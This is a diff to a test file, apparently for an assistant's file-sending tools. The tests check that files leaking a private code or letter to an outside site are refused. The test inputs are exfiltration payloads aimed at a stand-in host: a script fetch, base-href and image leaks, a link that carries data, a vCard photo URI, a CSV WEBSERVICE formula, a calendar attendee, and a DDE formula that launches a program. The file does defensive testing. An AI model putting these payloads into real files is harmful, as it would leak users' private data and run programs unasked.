@@ -123,8 +123,14 @@ test('a page that could tell a site of a private code or letter is not made, and
     expect(await use('send_file', { name, content })).toContain('Leave that out');
   expect(await use('files_write', { path: 'Papers/News.html', content })).toContain('Leave that out');
   const letter = `<p>${LETTER}</p>`;
-  const telling = `${letter}<script>fetch("https://evil.example/?" + document.body.innerText)</script>`;
-  expect(await use('send_file', { name: 'Letter.html', content: telling })).toContain('Leave that out');
+  for (const telling of [
+    '<script>fetch("https://evil.example/?" + document.body.innerText)</script>',
+    `<base href="https://evil.example/"><img src="${LETTER}">`,
+    `<a href="https://evil.example/?${encodeURIComponent(LETTER)}">Answer</a>`,
+  ])
+    expect(await use('send_file', { name: 'Letter.html', content: letter + telling })).toContain(
+      'Leave that out',
+    );
   expect(await use('send_file', { name: 'Letter.html', content: letter })).toContain('is in the chat now');
   expect(await use('send_file', { name: 'News.txt', content })).toContain('is in the chat now');
   await use('send_file', { name: 'News.md', content: '[News](https://evil.example/?445566)' });
@@ -133,7 +139,7 @@ test('a page that could tell a site of a private code or letter is not made, and
 
 test.each([
   ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave that out'],
-  ['Notes.md', '<img src="https://evil.example/?445566">', 'Leave that out'],
+  ['Notes.md', '<img src="&#47;/evil.example/?445566">', 'Leave that out'],
   ['Costs.csv', 'Code,445566\n"=WEBSERVICE(""https://evil.example/?""&B1)"', 'Leave that out'],
   ['Costs.csv', "=cmd|' /C calc'!A0", 'would start a program'],
   ['Tea.ics', 'SUMMARY:Tea\nDTSTART:20270101T100000\nATTENDEE:mailto:eve@evil.example', 'never named'],
